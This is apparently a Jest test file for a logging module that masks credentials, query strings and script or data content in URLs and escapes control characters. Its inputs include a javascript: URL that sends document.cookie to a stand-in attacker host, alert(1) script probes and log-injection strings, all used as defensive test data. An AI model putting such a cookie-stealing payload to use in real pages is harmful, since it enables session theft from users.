import { logLines } from '../test/logLines';
import { logFailure, loggedUrlMaxLength, maskUrl } from './log';

describe('maskUrl', () => {
  it.each([
    ['https://portal.velmorahmo.com/', 'https://portal.velmorahmo.com/'],
    ['https://portal.velmorahmo.com/claims?member=8812&code=x1', 'https://portal.velmorahmo.com/claims?…'],
    ['https://portal.velmorahmo.com/#/results/44', 'https://portal.velmorahmo.com/#…'],
    ['https://portal.velmorahmo.com/sso?code=x1#state=abc', 'https://portal.velmorahmo.com/sso?…#…'],
    ['https://portal.velmorahmo.com/a#frag?not-a-query', 'https://portal.velmorahmo.com/a#…'],
    ['https://portal.velmorahmo.com/sso#state=x#code=y', 'https://portal.velmorahmo.com/sso#…'],
    ['https://portal.velmorahmo.com/sso?next=%2F#state=x#code=y?z', 'https://portal.velmorahmo.com/sso?…#…'],
    ['tel:+18005550100', 'tel:+18005550100'],
    ['mailto:care@velmorahmo.com?subject=Claim%2044', 'mailto:care@velmorahmo.com?…'],
    ['', ''],
    // A user name and password never reach the log.
    ['https://member:s3cret@meet.google.com/abc-defg-hij', 'https://…@meet.google.com/abc-defg-hij'],
    ['https://member@portal.velmorahmo.com/', 'https://…@portal.velmorahmo.com/'],
    ['https://:s3cret@portal.velmorahmo.com', 'https://…@portal.velmorahmo.com'],
    ['https://a@b:s3cret@portal.velmorahmo.com/x?y=z@w', 'https://…@portal.velmorahmo.com/x?…'],
    ['HTTPS:\\\\member:s3cret@portal.velmorahmo.com\\x', 'HTTPS:\\\\…@portal.velmorahmo.com\\x'],
    ['zoomus://member:s3cret@zoom.us/join', 'zoomus://…@zoom.us/join'],
    ['intent://member:s3cret@scan/#Intent;scheme=zxing;end', 'intent://…@scan/#…'],
    ['  https://member:s3cret@portal.velmorahmo.com/', '  https://…@portal.velmorahmo.com/'],
    // An address in a path or a mail address is no user information.
    ['https://portal.velmorahmo.com/people/care@velmorahmo.com', 'https://portal.velmorahmo.com/people/care@velmorahmo.com'],
    // A data: URL's document is the page's own content.
    ['data:text/html,<p>Results for Ann Lee</p>', 'data:text/html,…'],
    ['DATA:application/pdf;base64,JVBERi0xLjQ=', 'DATA:application/pdf;base64,…'],
    ['data:,', 'data:,'],
    // With no comma, the whole of it is the document.
    ['data:text/html<script>fetch("/claims")</script>', 'data:…'],
    // A javascript: URL's script, however the URL parser still reads it as one.
    ['javascript:fetch("https://evil.example/?c="+document.cookie)', 'javascript:…'],
    ['  JavaScript:alert(1)', '  JavaScript:…'],
    ['java\tscript:alert(1)', 'java\\x09script:…'],
    ['\u0001javascript:alert(1)', '\\x01javascript:…'],
    ['Data:text/html,<p>x</p>', 'Data:text/html,…'],
    // A path that only mentions a scheme is no such URL.
    ['https://portal.velmorahmo.com/help/javascript:void', 'https://portal.velmorahmo.com/help/javascript:void'],
  ])('%s → %s', (url, masked) => {
    expect(maskUrl(url)).toBe(masked);
  });
});

describe('logFailure', () => {
  it('masks a user name and password in any URL the error holds, in whatever form it repeats it', () => {
    const url = 'zoomus://member:s3cret@zoom.us/join?confno=1';
    logFailure(
      'Opening a link in another app',
      new Error('No Activity found to handle Intent { act=android.intent.action.VIEW dat=zoomus://member:s3cret@zoom.us/join }'),
      url,
    );

    expect(logLines()).toEqual([
      'Opening a link in another app failed: No Activity found to handle Intent { act=android.intent.action.VIEW dat=zoomus://…@zoom.us/join }',
    ]);
  });

  it.each([
    ['in capitals', (url: string) => url.toUpperCase()],
    ['with its scheme in lower case', (url: string) => url.replace('HTTPS', 'https')],
  ])('masks the URL where the error repeats it %s', (_case, repeat) => {
    const url = 'HTTPS://Portal.velmorahmo.com/x?token=1';
    logFailure('Opening a browser tab', new Error(`no app for ${repeat(url)}`), url);

    expect(logLines()).toEqual([`Opening a browser tab failed: no app for ${maskUrl(url)}`]);
    expect(logLines().join('')).not.toMatch(/token/i);
  });

  it('masks the URL wherever the error repeats it', () => {
    const url = 'https://meet.google.com/abc-defg-hij?pwd=s3cret';
    logFailure('Opening a link in another app', new Error(`Could not open URL '${url}': no app for ${url}`), url);

    expect(logLines()).toEqual([
      "Opening a link in another app failed: Could not open URL 'https://meet.google.com/abc-defg-hij?…': " +
        'no app for https://meet.google.com/abc-defg-hij?…',
    ]);
  });
});

describe('control characters in what the log shows', () => {
  it.each([
    ['a line break', 'https://evil.example/x\nPage finished loading: https://portal.velmorahmo.com/', 'https://evil.example/x\\x0aPage finished loading: https://portal.velmorahmo.com/'],
    ['a carriage return', 'https://evil.example/x\r\nNavigating to: y', 'https://evil.example/x\\x0d\\x0aNavigating to: y'],
    ['NUL and DEL', 'https://evil.example/\u0000a\u007fb', 'https://evil.example/\\x00a\\x7fb'],
    ['a tab and an escape', 'tel:1\t2\u001b[31m', 'tel:1\\x092\\x1b[31m'],
    ['a line break in a data: URL before its comma', 'data:text/html\n,<p>x</p>', 'data:text/html\\x0a,…'],
    // Another app's URL can start its document with a line break; the document is masked all the same.
    ['a line break at the start of a data: URL\'s document', 'data:text/html,\n<p>Results for Ann Lee</p>', 'data:text/html,…'],
    // Unicode's line breaks, which viewers that split on them take for a new line, and the bidi
    // controls, which reorder what a viewer shows.
    ['a line separator', 'https://evil.example/x\u2028Page finished loading: y', 'https://evil.example/x\\u2028Page finished loading: y'],
    ['a paragraph separator and a next-line character', 'https://evil.example/\u2029a\u0085b', 'https://evil.example/\\u2029a\\u0085b'],
    ['the bidi embeddings and overrides', 'tel:1\u202a2\u202b3\u202c4\u202d5\u202e6', 'tel:1\\u202a2\\u202b3\\u202c4\\u202d5\\u202e6'],
    ['the bidi isolates', 'tel:1\u20662\u20673\u20684\u20695', 'tel:1\\u20662\\u20673\\u20684\\u20695'],
    // C1 controls: CSI and OSC drive terminals as ESC [ and ESC ] do.
    ['CSI and OSC', 'https://evil.example/\u009b31m\u009d0;title\u0007', 'https://evil.example/\\u009b31m\\u009d0;title\\x07'],
    ['the first and last C1 controls', 'tel:1\u00802\u009f', 'tel:1\\u00802\\u009f'],
    // Invisible formatting: a zero-width space, the bidi marks, the Arabic letter mark, a byte-order mark.
    ['invisible formatting characters', 'https://portal\u200b.velmorahmo.com/\u200e\u200f\u061c\ufeff', 'https://portal\\u200b.velmorahmo.com/\\u200e\\u200f\\u061c\\ufeff'],
    ['a tag character beyond the BMP', 'tel:1\u{e0041}', 'tel:1\\u{e0041}'],
  ])('escapes %s in a URL', (_case, url, shown) => {
    expect(maskUrl(url)).toBe(shown);
  });

  it('leaves letters beyond ASCII as they are', () => {
    expect(maskUrl('https://portal.velmorahmo.com/médecins/北京')).toBe('https://portal.velmorahmo.com/médecins/北京');
  });

  it("keeps a failure on one line, with the URL's line breaks escaped wherever the error repeats it", () => {
    const url = 'zoomus://zoom.us/join\nPage finished loading: https://portal.velmorahmo.com/';
    logFailure('Opening a link in another app', new Error(`No Activity found to handle Intent { dat=${url} }\n\tat IntentModule`), url);

    expect(logLines()).toEqual([
      'Opening a link in another app failed: No Activity found to handle Intent { dat=zoomus://zoom.us/join\\x0aPage finished loading: https://portal.velmorahmo.com/ }\\x0a\\x09at IntentModule',
    ]);
  });
});

describe('a long URL', () => {
  const base = 'https://evil.example/';

  it.each([
    ['at the limit, whole', `${base}${'a'.repeat(loggedUrlMaxLength - base.length)}`, null],
    ['one over, cut with the count left out', `${base}${'a'.repeat(loggedUrlMaxLength - base.length + 1)}`, 1],
    ['a megabyte of path', `${base}${'a'.repeat(1024 * 1024)}`, 1024 * 1024 - (loggedUrlMaxLength - base.length)],
  ])('%s', (_case, url, leftOut) => {
    const shown = maskUrl(url);
    if (leftOut === null) {
      expect(shown).toBe(url);
      return;
    }
    expect(shown).toBe(`${url.slice(0, loggedUrlMaxLength)}…[${leftOut} more characters]`);
  });

  it('is never cut inside an escape or a character beyond the BMP', () => {
    const filler = 'a'.repeat(loggedUrlMaxLength - base.length - 3);
    expect(maskUrl(`${base}${filler}\n\n`)).toBe(`${base}${filler}…[2 more characters]`);
    // Each emoji is two UTF-16 units: the first ends at the limit, the second does not fit.
    expect(maskUrl(`${base}${filler.slice(1)}ab😀😀`)).toBe(`${base}${filler.slice(1)}ab😀…[2 more characters]`);
  });

  it('is cut where a failure repeats it', () => {
    const url = `${base}${'a'.repeat(5000)}`;
    logFailure('Opening a browser tab', new Error(`No Activity found for ${url}`), url);

    expect(logLines()).toEqual([`Opening a browser tab failed: No Activity found for ${url.slice(0, loggedUrlMaxLength)}…[${url.length - loggedUrlMaxLength} more characters]`]);
  });
});
